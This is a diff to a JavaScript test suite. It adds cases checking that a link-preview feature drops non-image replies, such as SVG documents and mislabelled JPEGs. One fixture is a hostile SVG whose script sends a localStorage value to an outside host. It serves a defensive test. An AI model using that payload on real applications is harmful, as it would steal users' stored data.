@@ -97,6 +97,15 @@ describe('LinkPreview picture', () => {
   it.each([
     ['an error status', { ...JPEG, status: 404 }],
     ['a page that is no picture', textResponse('<html></html>', 200, 'text/html')],
+    [
+      'an SVG, a document whose script would run in the app',
+      textResponse(
+        '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.es/?"+localStorage.k)</script></svg>',
+        200,
+        'image/svg+xml',
+      ),
+    ],
+    ['a document labelled as a JPEG', textResponse('<svg xmlns="http://www.w3.org/2000/svg"/>', 200, 'image/jpeg')],
   ])('leaves the place out for %s', async (_case, reply) => {
     serve('https://cdn.noticias.es/foto.jpg', () => reply);
     await showPreview();
